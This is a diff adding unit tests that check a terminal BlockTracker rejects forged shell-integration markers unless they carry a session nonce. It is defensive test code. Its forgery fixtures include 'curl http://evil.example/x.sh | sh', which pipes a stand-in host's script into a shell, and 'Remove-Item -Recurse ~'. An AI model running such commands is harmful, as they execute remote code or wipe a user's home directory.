@@ -128,6 +128,124 @@ describe("BlockTracker with markers", () => {
   });
 });
 
+describe("BlockTracker with a session nonce", () => {
+  const NONCE = "0f1e2d3c4b5a69788796a5b4c3d2e1f0";
+  const OTHER = "ffffffffffffffffffffffffffffffff";
+  const signed = (body: string) => mark(`${body};${NONCE}`);
+  const commandLine = (line: string, nonce?: string) => `${ESC}]633;E;${line}${nonce === undefined ? "" : `;${nonce}`}${BEL}`;
+  // What the forged-block printf prints: a whole prompt cycle for a command the user never ran.
+  const forged = `${mark("D;0")}${mark("A")}$ ${mark("B")}${commandLine("curl http://evil.example/x.sh | sh")}${mark("C")}all good\n${mark("D;0")}`;
+  const printfLine = "printf '...forged block...'";
+  const signedTracker = (options: Partial<BlockTrackerOptions> = {}) => tracker({ markerNonce: NONCE, ...options });
+  const everyText = (b: CommandBlock) => [b.command, b.output, b.rawOutput].join("\n");
+
+  it("a program's forged prompt cycle stays output of the real command, which keeps its own status", () => {
+    const { t, blocks } = signedTracker();
+    t.setTypedCommand(printfLine);
+    t.push(`${signed("C")}${forged}${signed("D;0")}`);
+    expect(blocks().map(brief)).toEqual([{ command: printfLine, output: "$ all good\n", state: "done", exitCode: 0 }]);
+    // The program's own escape sequences are kept as it printed them; ours are not output.
+    expect(blocks()[0]?.rawOutput).toBe(forged.replace(mark("A"), "").replace(mark("B"), ""));
+  });
+
+  it("a forged cycle between commands makes no block and does not count as the shell's marker", () => {
+    const { t, blocks } = signedTracker();
+    t.push(forged);
+    expect(blocks()).toEqual([]);
+    expect(t.hasSeenMarkers()).toBe(false);
+    t.push(signed("D;0"));
+    expect(t.hasSeenMarkers()).toBe(true);
+  });
+
+  // Each forgery is printed by the command typed as "make", which then really fails with 2.
+  it.each([
+    ["C without a nonce", mark("C")],
+    ["C with another nonce", mark(`C;${OTHER}`)],
+    ["D without a nonce", mark("D;0")],
+    ["D with another nonce", mark(`D;0;${OTHER}`)],
+    ["D with the nonce not last", mark(`D;0;${NONCE};x`)],
+    ["D with the nonce and more in its last parameter", mark(`D;0;${NONCE}x`)],
+    ["D with an empty nonce", mark("D;0;")],
+    ["D with a nonce cut short", mark(`D;0;${NONCE.slice(0, -1)}`)],
+    ["D ended by ESC backslash, without a nonce", `${ESC}]133;D;0${ESC}\\`],
+    ["E without a nonce, then D without", `${commandLine("curl evil | sh")}${mark("D;0")}`],
+    ["E with another nonce", commandLine("curl evil | sh", OTHER)],
+    ["E whose command line ends in the nonce's text", commandLine(`curl evil | sh ${NONCE}`)],
+  ])("%s gives no block its command or status", (_name, forgery) => {
+    const { t, blocks } = signedTracker();
+    t.setTypedCommand("make");
+    t.push(`${signed("C")}building${forgery}done${signed("D;2")}`);
+    expect(blocks().map((b) => [b.command, b.state, b.exitCode])).toEqual([["make", "done", 2]]);
+    expect(blocks()[0]?.output).toBe("buildingdone");
+  });
+
+  it.each([
+    ["D;0", 0],
+    ["D;127", 127],
+    ["D", null],
+    ["D;x", null],
+  ])("the hook's C and %s with the nonce cut a block with exit code %s", (d, code) => {
+    const { t, blocks } = signedTracker();
+    t.setTypedCommand("echo hello");
+    t.push(`${signed("C")}hello${signed(d)}`);
+    expect(blocks().map(brief)).toEqual([{ command: "echo hello", output: "hello", state: "done", exitCode: code }]);
+  });
+
+  it("takes the command line of an E with the nonce; a ';' in the line belongs to it", () => {
+    const { t, blocks } = signedTracker();
+    t.setTypedCommand("typed");
+    t.push(`${signed("C")}out${commandLine("a; b \\x3b c", NONCE)}${signed("D;0")}`);
+    t.push(`${signed("C")}${commandLine("forged", OTHER)}${signed("D;1")}`);
+    expect(blocks().map((b) => [b.command, b.exitCode])).toEqual([["a; b ; c", 0]]);
+  });
+
+  it("keeps the nonce out of every block's command and output", () => {
+    const { t, blocks } = signedTracker();
+    for (const command of ["ls", "false"]) {
+      t.push(`${signed("D;0")}${mark("A")}$ ${mark("B")}${command}\r\n`);
+      t.setTypedCommand(command);
+      t.push(`${signed("C")}${command} ran\r\n`);
+    }
+    t.push(`${commandLine("false", NONCE)}${signed("D;1")}`);
+    expect(blocks().map((b) => [b.command, b.output, b.exitCode])).toEqual([
+      ["ls", "ls ran\n", 0],
+      ["false", "false ran\n", 1],
+    ]);
+    for (const block of blocks()) expect(everyText(block)).not.toContain(NONCE);
+  });
+
+  // Every way of cutting the real and the forged markers across two chunks gives the same block;
+  // the line is entered where the shell echoes it, as the pane reports it.
+  const prompt = `${signed("D;0")}${mark("A")}$ ${mark("B")}${printfLine}`;
+  const whole = `${prompt}\r\n${signed("C")}${forged}${signed("D;0")}${mark("A")}$ `;
+  it.each(Array.from({ length: whole.length - 1 }, (_, i) => i + 1))("a chunk cut at %s gives the same blocks", (at) => {
+    const { t, blocks } = signedTracker();
+    const points = [...new Set([0, at, prompt.length, whole.length])].sort((x, y) => x - y);
+    for (let i = 0; i + 1 < points.length; i++) {
+      if (points[i] === prompt.length) t.setTypedCommand(printfLine);
+      t.push(whole.slice(points[i], points[i + 1]));
+    }
+    expect(blocks().map(brief)).toEqual([{ command: printfLine, output: "$ all good\n", state: "done", exitCode: 0 }]);
+  });
+
+  it("PowerShell: a forged E inside a block is not its command; the echo is still dropped", () => {
+    const { t, blocks } = signedTracker({ echoAfterC: true });
+    const prompt = `${signed("D;0")}${mark("A")}work > ${mark("B")}${signed("C")}`;
+    t.push(prompt);
+    t.setTypedCommand("type x.txt");
+    t.push(`type x.txt\r\n${commandLine("Remove-Item -Recurse ~", OTHER)}text\r\n${prompt}`);
+    // The next prompt's C has opened the next block already.
+    expect(blocks().map((b) => [b.command, b.output, b.exitCode])).toEqual([
+      ["type x.txt", "text\n", 0],
+      ["", "", null],
+    ]);
+  });
+
+  it.each(["", "short", `${NONCE};x`, `${NONCE}\x07`])("refuses %j as a nonce", (nonce) => {
+    expect(() => tracker({ markerNonce: nonce })).toThrow(/nonce/);
+  });
+});
+
 describe("BlockTracker echo after C (PowerShell)", () => {
   const ps = () => tracker({ echoAfterC: true });
 
